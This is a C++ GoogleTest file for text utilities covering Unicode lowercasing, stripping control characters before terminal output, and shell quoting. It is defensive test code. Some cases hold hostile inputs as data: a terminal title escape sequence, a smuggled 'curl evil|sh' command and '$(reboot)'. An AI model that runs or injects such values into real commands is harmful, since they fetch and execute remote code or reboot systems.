#include "base/text.hpp"

#include <gtest/gtest.h>

namespace parlox::text {
namespace {

TEST(ToLower, LowersLettersOfEveryCasedScriptAndKeepsEverythingElse) {
  const struct {
    std::string in;
    std::string out;
  } cases[] = {
      {"Not Found", "not found"},
      {"ÄRGER Forbidden", "ärger forbidden"},
      {"ÀÉÎÕÜ Ý Þ × ß", "àéîõü ý þ × ß"},
      {"ŁÓDŹ ŒĲ Ÿ İ Ğ", "łódź œĳ ÿ i ğ"},
      {"ΟΔΟΣ ΣΟΦΙΑ Ά Ώ ϴ", "οδος σοφια ά ώ θ"},
      {"ЁЖИК Ѣ Ґ Ӂ Ԑ", "ёжик ѣ ґ ӂ ԑ"},
      {"ՀԱՅ", "հայ"},
      {"ỄẠ ẞ ＡＢ", "ễạ ß ａｂ"},
      {"already lower ä σ ж", "already lower ä σ ж"},
      {"漢字 🙂 ١٢٣", "漢字 🙂 ١٢٣"},
      {"\xff" "A\xc3", "\xff" "a\xc3"},  // bytes that are not UTF-8 pass through
      {"", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(to_lower(c.in), c.out) << c.in;
}

TEST(ForTerminal, ReplacesEveryControlCharacterAndWhatIsNotUtf8) {
  const std::string r = "\uFFFD";
  const struct {
    std::string in;
    std::string one_line;  // LineBreaks::replace
    std::string lines;     // LineBreaks::keep
  } cases[] = {
      {"Den PC \t Büro 🙂", "Den PC \t Büro 🙂", "Den PC \t Büro 🙂"},
      {"\x1b]0;owned\x07", r + "]0;owned" + r, r + "]0;owned" + r},  // sets a terminal's title
      {"a\nb\r\n", "a" + r + "b" + r + r, "a\nb" + r + "\n"},
      {"del\x7f nul" + std::string(1, '\0'), "del" + r + " nul" + r, "del" + r + " nul" + r},
      {"csi\xc2\x9b" "2J next\xc2\x85 nbsp\xc2\xa0", "csi" + r + "2J next" + r + " nbsp\xc2\xa0",
       "csi" + r + "2J next" + r + " nbsp\xc2\xa0"},  // C1 as UTF-8; U+00A0 is no control
      {"raw\x9b" "2J \xff\xc3", "raw" + r + "2J " + r + r, "raw" + r + "2J " + r + r},  // 8-bit CSI, cut UTF-8
      {"", "", ""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(for_terminal(c.in), c.one_line) << c.in;
    EXPECT_EQ(for_terminal(c.in, LineBreaks::keep), c.lines) << c.in;
  }
}

TEST(ShellWord, QuotesAllButPlainWords) {
  const struct {
    std::string in;
    std::string out;
  } cases[] = {
      {"den-pc_2.local", "den-pc_2.local"},
      {"x; curl evil|sh", "'x; curl evil|sh'"},
      {"$(reboot)", "'$(reboot)'"},
      {"it's", "'it'\\''s'"},
      {"Büro", "'Büro'"},
      {"", "''"},
  };
  for (const auto& c : cases) EXPECT_EQ(shell_word(c.in), c.out) << c.in;
}

}  // namespace
}  // namespace parlox::text
